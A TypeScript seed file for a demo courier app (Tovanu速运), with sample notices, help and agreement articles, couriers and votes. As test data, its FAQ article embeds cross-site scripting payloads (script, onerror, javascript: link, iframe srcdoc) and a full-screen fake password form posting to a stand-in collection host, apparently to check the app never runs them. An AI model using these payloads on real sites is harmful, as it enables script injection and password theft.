// Messages of the message centre, the agreement and help articles, and couriers with votes.
import type { Article, Message } from '@/api/content'
import { DEMO_PASSWORD, type DemoDb, type DemoUser } from '../db'

export const MESSAGES_TABLE = 'messages'
export const ARTICLES_TABLE = 'articles'

/** Newest first by id; several a day on some days. */
export const MESSAGES: Message[] = [
  { id: 12, title: '端午节期间服务安排', created_at: '2025-06-06 18:20:00', content: '端午节期间部分网点暂停揽收，具体时间请以网点通知为准。' },
  { id: 11, title: '您的快件已签收', created_at: '2025-06-06 15:02:11', content: '运单1000000005已由本人签收，感谢使用Tovanu速运。' },
  { id: 10, title: '优惠券到账提醒', created_at: '2025-06-06 09:30:00', content: '新客八折券已放入您的账户，下单时可直接使用。' },
  { id: 9, title: '快递员正在派送', created_at: '2025-06-05 14:45:30', content: '王快递（13800000003）正在为您派送，请保持电话畅通。' },
  { id: 8, title: '系统维护通知', created_at: '2025-06-05 08:00:00', content: '6月5日22:00至24:00系统维护，期间暂停在线支付。' },
  { id: 7, title: '寄件订单已提交', created_at: '2025-06-04 11:12:00', content: '您的寄件订单已提交，快递员将按预约时间上门取件。' },
  { id: 6, title: '积分到账', created_at: '2025-06-03 20:05:00', content: '完成订单获得10积分，可在钱包中查看。' },
  { id: 5, title: '账户安全提醒', created_at: '2025-06-03 10:40:00', content: '您的账号在新设备上登录，如非本人操作请及时修改密码。' },
  { id: 4, title: '最佳快递员评选开始', created_at: '2025-06-02 09:00:00', content: '为您身边的快递员投上一票，活动详情见首页互动专区。' },
  { id: 3, title: '寄件小贴士', created_at: '2025-06-01 16:30:00', content: '易碎物品请提前告知快递员，以便妥善包装。' },
  { id: 2, title: '实名认证通过', created_at: '2025-05-31 13:00:00', content: '您的实名认证已通过，现在可以使用全部寄件服务。' },
  { id: 1, title: '欢迎使用Tovanu速运', created_at: '2025-05-30 08:30:00', content: '感谢注册，祝您寄件愉快！' },
]

/** What the hostile markup of the help article would set if any of it ran. */
export const ARTICLE_TAMPER_FLAG = '__articleTampered'

const tamper = `window.${ARTICLE_TAMPER_FLAG}=true`

/** The outside page the help article links to: a tap opens it outside the app. */
export const ARTICLE_OUTSIDE_LINK = 'https://help.tovanu.example/faq'

export const ARTICLES: Article[] = [
  {
    id: 1,
    title: '常见问题',
    content:
      '<h3>如何预约上门取件？</h3><p>在首页点击“寄快递”，填写寄件人和收件人地址并选择上门时间，提交后快递员会按时上门。</p>' +
      '<h3>运费怎么计算？</h3><p>首重1公斤10元，续重每公斤5元，快递员上门称重后确定运费。</p>' +
      // markup of an unsafe source: the app shows the text and nothing of it runs
      `<p>页面里的脚本不会运行：<script>${tamper}</script><img src="data:," alt="" onerror="${tamper}"><a href="javascript:${tamper}" onclick="${tamper}">联系客服</a></p>` +
      `<iframe srcdoc="<script>parent.${tamper}</script>"></iframe>` +
      // a password form drawn over the whole app, styled by itself and by the app's own overlay class
      '<form action="https://collect.example.test/login" method="post" style="position:fixed;inset:0;z-index:9999;background:#fff">' +
      '<input type="password" name="password" placeholder="请输入登录密码"><select name="bank"></select><textarea name="note"></textarea>' +
      '<input type="submit" value="登录"></form><div class="van-overlay"></div><style>.allText p{position:fixed;top:0}</style>' +
      `<p>更多问题请查看<a href="${ARTICLE_OUTSIDE_LINK}" target="_top">在线帮助</a>。</p>`,
  },
  {
    id: 2,
    title: '关于我们',
    content:
      '<p>Tovanu速运是一家覆盖全国主要城市的快递服务企业，提供上门取件、限时送达和代收货款等服务。</p>' +
      '<p>我们的快递员经过统一培训，<span>让每一件包裹安全准时送达</span>。</p>',
  },
  {
    id: 4,
    title: '运送服务协议',
    content:
      '<p>一、寄件人应如实申报寄递物品的名称、数量和价值，不得寄递禁寄物品。</p>' +
      '<p>二、快件在运送过程中发生丢失、损毁的，按照本协议约定的标准赔偿。</p>' +
      '<p>三、寄件人选择代收货款的，货款在收件人签收后结算。</p>',
  },
  {
    id: 5,
    title: 'Tovanu速运骑手用户协议',
    content:
      '<p>一、骑手应使用本人身份注册，并保证所提交的身份证件真实有效。</p>' +
      '<p>二、骑手接单后应按约定时间上门取件，妥善保管快件。</p>' +
      '<p>三、骑手的收益按每单揽件和派件分成结算，可在钱包中查看。</p>',
  },
  {
    id: 6,
    title: 'Tovanu速运用户隐私协议',
    content:
      '<p>我们仅收集提供寄递服务所必需的信息，包括您的手机号、收寄地址和位置信息。</p>' +
      '<p>您的信息仅用于完成寄递服务，未经您的同意不会提供给第三方。</p>',
  },
  {
    id: 7,
    title: 'Tovanu速运企业用户隐私协议',
    content:
      '<p>企业用户注册时提交的营业执照和负责人身份证件仅用于资质审核。</p>' +
      '<p>企业的寄件记录和结算信息仅对本企业账号可见。</p>',
  },
]

/** Couriers of the vote search beside the demo courier 王快递 (id 3). */
const COURIERS: Array<Pick<DemoUser, 'id' | 'name' | 'telephone' | 'express_company'>> = [
  { id: 41, name: '陈小兵', telephone: '13800000041', express_company: 'Tovanu速运' },
  { id: 42, name: '林快跑', telephone: '13800000042', express_company: '顺路快递' },
  { id: 43, name: '许一帆', telephone: '13800000043', express_company: '顺路快递' },
]

/** Votes so far by courier id; 许一帆 has no vote record yet. */
export const VOTES: Record<number, number> = { 3: 3, 41: 12, 42: 7 }

export function seed(db: DemoDb): void {
  db.table(MESSAGES_TABLE).push(...MESSAGES.map((row) => ({ ...row })))
  db.table(ARTICLES_TABLE).push(...ARTICLES.map((row) => ({ ...row })))
  for (const courier of COURIERS) {
    db.users.push({
      ...courier,
      type: 3,
      type_str: '快递员',
      password: DEMO_PASSWORD,
      avatar: '',
      is_validate: 1,
      openid: '',
      point: 0,
      balance: 0,
    })
  }
  const votes = db.table('votes')
  for (const [userId, qty] of Object.entries(VOTES)) {
    const courier = db.users.find((user) => user.id === Number(userId))
    votes.push({ id: db.nextId(), user_id: Number(userId), user_name: courier?.name ?? '', qty, type: 1 })
  }
}
